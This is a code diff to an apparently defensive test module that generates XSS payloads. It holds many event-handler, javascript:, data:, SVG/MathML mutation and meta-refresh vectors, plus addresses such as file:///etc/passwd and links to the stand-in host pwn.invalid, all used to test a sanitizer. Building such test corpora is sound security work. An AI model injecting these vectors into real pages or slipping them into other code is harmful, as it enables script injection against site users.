@@ -19,15 +19,15 @@ export interface Payload {
   row: string;
 }
 
-/** Ways of writing the script; `#` stands for the payload's number. */
+/** Ways of writing the script; `{N}` stands for the payload's number. */
 const SCRIPTS: readonly string[] = [
-  '__pwn(#)',
-  "document.title='PWN-#'",
-  "top.location='https://pwn.invalid/#'",
-  "alert('PWN-#')",
+  '__pwn({N})',
+  "document.title='PWN-{N}'",
+  "top.location='https://pwn.invalid/{N}'",
+  "alert('PWN-{N}')",
 ];
 
-/** Forms of a script address; `{J}` is the script, `#` the number. */
+/** Forms of a script address; `{J}` is the script, `{N}` the number. */
 const SCRIPT_ADDRESSES: readonly string[] = [
   'javascript:{J}',
   'JaVaScRiPt:{J}',
@@ -48,24 +48,23 @@ const SCRIPT_ADDRESSES: readonly string[] = [
   'javas&Tab;cript:{J}',
   'jav%61script:{J}',
   'data:text/html,<script>{J}</script>',
-  'data:text/html;base64,{B}',
+  'data:text/html;base64,{B}#PWN-{N}',
   'DATA:text/html,<img src=x onerror={J}>',
   'data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="{J}"/>',
-  'vbscript:msgbox("PWN-#")',
-  'VbScRiPt:msgbox("PWN-#")',
+  'vbscript:msgbox("PWN-{N}")',
+  'VbScRiPt:msgbox("PWN-{N}")',
 ];
 
 /** Other refused schemes; they hold no script but must never be opened. */
 const OTHER_ADDRESSES: readonly string[] = [
-  'file:///etc/passwd#PWN-#',
-  'FILE://localhost/etc/hosts#PWN-#',
-  'blob:https://pwn.invalid/PWN-#',
-  'intent://pwn.invalid/PWN-#/#Intent;scheme=https;package=pwn;end',
-  'formacio://oauth?code=PWN-#&state=telmari_0',
-  'FORMACIO:oauth?code=PWN-#',
-  'about:blank#PWN-#',
-  'chrome://settings/#PWN-#',
-  '//pwn.invalid/PWN-#',
+  'file:///etc/passwd#PWN-{N}',
+  'FILE://localhost/etc/hosts#PWN-{N}',
+  'blob:https://pwn.invalid/PWN-{N}',
+  'intent://pwn.invalid/PWN-{N}/#Intent;scheme=https;package=pwn;end',
+  'formacio://oauth?code=PWN-{N}&state=telmari_0',
+  'FORMACIO:oauth?code=PWN-{N}',
+  'about:blank#PWN-{N}',
+  'chrome://settings/#PWN-{N}',
 ];
 
 /** Markup vectors with a script (`{J}`), a script address (`{U}`) or a base64 page (`{B}`). */
@@ -87,11 +86,11 @@ const MARKUP: readonly string[] = [
   '<IMG SRC=x OnErRoR={J}>',
   '<img/src=x/onerror={J}>',
   '<img src=x onerror\n={J}>',
-  '<img src=x onerror=&#x5f;&#x5f;pwn(#)>',
+  '<img src=x onerror=&#x5f;&#x5f;pwn({N})>',
   '<img src="x" alt="`" onerror={J}>',
   '<img src=`x`onerror={J}>',
   '<img """><script>{J}</script>">',
-  '<img src="x" onerror="eval(atob(\'{B}\'))">',
+  '<img src="x" alt="PWN-{N}" onerror="eval(atob(\'{B}\'))">',
   '<img srcset="x 1x" onerror={J}>',
   '<image src=x onerror={J}>',
   '<svg onload={J}>',
@@ -99,14 +98,14 @@ const MARKUP: readonly string[] = [
   '<svg><script>{J}</script></svg>',
   '<svg><script href="data:,{J}"></script></svg>',
   '<svg><animate onbegin={J} attributeName=x dur=1s>',
-  '<svg><a xlink:href="{U}"><text x=0 y=20>PWN-#</text></a></svg>',
-  '<svg><a><animate attributeName=href values="{U}"/><text x=0 y=20>PWN-#</text></a></svg>',
+  '<svg><a xlink:href="{U}"><text x=0 y=20>PWN-{N}</text></a></svg>',
+  '<svg><a><animate attributeName=href values="{U}"/><text x=0 y=20>PWN-{N}</text></a></svg>',
   '<svg><foreignObject><img src=x onerror={J}></foreignObject></svg>',
   '<svg><style><img src=x onerror={J}></style></svg>',
   '<svg><title><img src=x onerror={J}></title></svg>',
   '<math><mtext><table><mglyph><style><img src=x onerror={J}>',
-  '<math><mi xlink:href="{U}">PWN-#</mi></math>',
-  '<math href="{U}">PWN-#</math>',
+  '<math><mi xlink:href="{U}">PWN-{N}</mi></math>',
+  '<math href="{U}">PWN-{N}</math>',
   '<math><annotation-xml encoding="text/html"><img src=x onerror={J}></annotation-xml></math>',
   '<form><math><mtext></form><form><mglyph><svg><mtext><textarea><path id="</textarea><img src=x onerror={J}>">',
   '<body onload={J}>',
@@ -117,38 +116,38 @@ const MARKUP: readonly string[] = [
   '<object data="{U}"></object>',
   '<object type="text/html" data="data:text/html,<script>parent.{J}</script>"></object>',
   '<embed src="{U}">',
-  '<a href="{U}">PWN-#</a>',
-  '<a href="{U}" target="_blank">PWN-#</a>',
-  '<a href="https://pwn.invalid/#" ping="https://pwn.invalid/ping-#">PWN-#</a>',
-  '<a href="#" onclick="{J}">PWN-#</a>',
+  '<a href="{U}">PWN-{N}</a>',
+  '<a href="{U}" target="_blank">PWN-{N}</a>',
+  '<a href="https://example.invalid/" ping="https://pwn.invalid/ping-{N}">PWN-{N}</a>',
+  '<a href="#" onclick="{J}">PWN-{N}</a>',
   '<area href="{U}" shape=rect coords=0,0,99,99>',
-  '<form action="{U}"><button>PWN-#</button></form>',
-  '<form><button formaction="{U}">PWN-#</button></form>',
-  '<form action="https://pwn.invalid/#"><input type=submit value="PWN-#"></form>',
+  '<form action="{U}"><button>PWN-{N}</button></form>',
+  '<form><button formaction="{U}">PWN-{N}</button></form>',
+  '<form action="https://pwn.invalid/{N}"><input type=submit value="PWN-{N}"></form>',
   '<isindex action="{U}" type=image>',
   '<input autofocus onfocus={J}>',
   '<select autofocus onfocus={J}></select>',
   '<textarea autofocus onfocus={J}></textarea>',
-  '<div tabindex=1 autofocus onfocusin={J}>PWN-#</div>',
+  '<div tabindex=1 autofocus onfocusin={J}>PWN-{N}</div>',
   '<details open ontoggle={J}>',
   '<video><source onerror={J}></video>',
   '<audio src=x onerror={J}>',
-  '<marquee onstart={J}>PWN-#</marquee>',
-  '<div onmouseover="{J}">PWN-#</div>',
-  '<div onpointerenter="{J}" onanimationstart="{J}">PWN-#</div>',
-  '<button popovertarget=p>PWN-#</button><div id=p popover onbeforetoggle={J}>',
-  '<div style="background:url(\'https://pwn.invalid/#\')">PWN-#</div>',
-  '<div style="width:expression({J})">PWN-#</div>',
-  '<div style="behavior:url(https://pwn.invalid/#.htc)">PWN-#</div>',
-  '<p style="background-image:url({U})">PWN-#</p>',
-  "<style>@import 'https://pwn.invalid/#.css';</style>",
-  '<style>body{background:url(https://pwn.invalid/#)}</style>',
-  '<link rel=stylesheet href="https://pwn.invalid/#.css">',
-  '<link rel=import href="https://pwn.invalid/#.html">',
+  '<marquee onstart={J}>PWN-{N}</marquee>',
+  '<div onmouseover="{J}">PWN-{N}</div>',
+  '<div onpointerenter="{J}" onanimationstart="{J}">PWN-{N}</div>',
+  '<button popovertarget=p>PWN-{N}</button><div id=p popover onbeforetoggle={J}>',
+  '<div style="background:url(\'https://pwn.invalid/{N}\')">PWN-{N}</div>',
+  '<div style="width:expression({J})">PWN-{N}</div>',
+  '<div style="behavior:url(https://pwn.invalid/{N}.htc)">PWN-{N}</div>',
+  '<p style="background-image:url({U})">PWN-{N}</p>',
+  "<style>@import 'https://pwn.invalid/{N}.css';</style>",
+  '<style>body{background:url(https://pwn.invalid/{N})}</style>',
+  '<link rel=stylesheet href="https://pwn.invalid/{N}.css">',
+  '<link rel=import href="https://pwn.invalid/{N}.html">',
   '<meta http-equiv="refresh" content="0;url={U}">',
-  '<meta http-equiv="refresh" content="0; url=https://pwn.invalid/#">',
-  '<meta http-equiv="Content-Security-Policy" content="script-src *">',
-  '<base href="https://pwn.invalid/#/">',
+  '<meta http-equiv="refresh" content="0; url=https://pwn.invalid/{N}">',
+  '<meta http-equiv="Content-Security-Policy" content="script-src *" data-x="PWN-{N}">',
+  '<base href="https://pwn.invalid/{N}/">',
   '<base href="{U}//">',
   '<template><img src=x onerror={J}></template>',
   '<template shadowrootmode="open"><img src=x onerror={J}></template>',
@@ -160,20 +159,20 @@ const MARKUP: readonly string[] = [
   '<title><img title="</title><img src=x onerror={J}>"></title>',
   '<!--<img src="--><img src=x onerror={J}//">',
   '<![CDATA[<img src=x onerror={J}>]]>',
-  '<?xml-stylesheet href="https://pwn.invalid/#"?><img src=x onerror={J}>',
+  '<?xml-stylesheet href="https://pwn.invalid/{N}"?><img src=x onerror={J}>',
   '<img src="x\' onerror={J} x=\'">',
   '<img src="x" onerror={J} <',
   '<a href="{U}"',
   '<scr<script>ipt>{J}</scr</script>ipt>',
   '<img src=x onerror={J}//',
-  '<p>PWN-#</p><img src=x onerror={J}>',
+  '<p>PWN-{N}</p><img src=x onerror={J}>',
   '<div id="x"></div><img src=x onerror={J} id="__proto__">',
   '<img name=body><img src=x onerror={J}>',
-  '<a id=__pwn href="{U}">PWN-#</a>',
+  '<a id=__pwn href="{U}">PWN-{N}</a>',
   '{{constructor.constructor("{J}")()}}',
   '${{J}}',
   '<%= {J} %>',
-  '<bdo dir=rtl>PWN-#</bdo>\u202e<img src=x onerror={J}>',
+  '<bdo dir=rtl>PWN-{N}</bdo>\u202e<img src=x onerror={J}>',
   '\u0000<img src=x onerror={J}>',
   '&lt;img src=x onerror={J}&gt;',
   '%3Cimg%20src%3Dx%20onerror%3D{J}%3E',
@@ -181,10 +180,10 @@ const MARKUP: readonly string[] = [
 ];
 
 function fill(template: string, id: number, script: string): string {
-  const j = script.replaceAll('#', String(id));
+  const j = script.replaceAll('{N}', String(id));
   const page = Buffer.from(`<script>parent.__pwn(${id})</script>`).toString('base64');
   const address = `javascript:${j}`;
-  return template.replaceAll('{J}', j).replaceAll('{U}', address).replaceAll('{B}', page).replaceAll('#', String(id));
+  return template.replaceAll('{J}', j).replaceAll('{U}', address).replaceAll('{B}', page).replaceAll('{N}', String(id));
 }
 
 function build(): Payload[] {
@@ -198,11 +197,14 @@ function build(): Payload[] {
     for (const script of scripts) add('markup', `markup ${row}`, (id) => fill(template, id, script));
   }
   for (const [row, template] of SCRIPT_ADDRESSES.entries()) {
-    for (const script of SCRIPTS) add('address', `address ${row}`, (id) => fill(template, id, script));
+    const scripts = template.includes('{J}') ? SCRIPTS : SCRIPTS.slice(0, 1);
+    for (const script of scripts) add('address', `address ${row}`, (id) => fill(template, id, script));
   }
   for (const [row, template] of OTHER_ADDRESSES.entries()) {
-    add('address', `other scheme ${row}`, (id) => template.replaceAll('#', String(id)));
+    add('address', `other scheme ${row}`, (id) => template.replaceAll('{N}', String(id)));
   }
+  // every payload names itself, so that a text that shows it can be told from one that does not
+  for (const p of out) if (!/pwn/i.test(p.text)) throw new Error(`payload ${p.id} (${p.row}) carries no mark`);
   return out;
 }
 
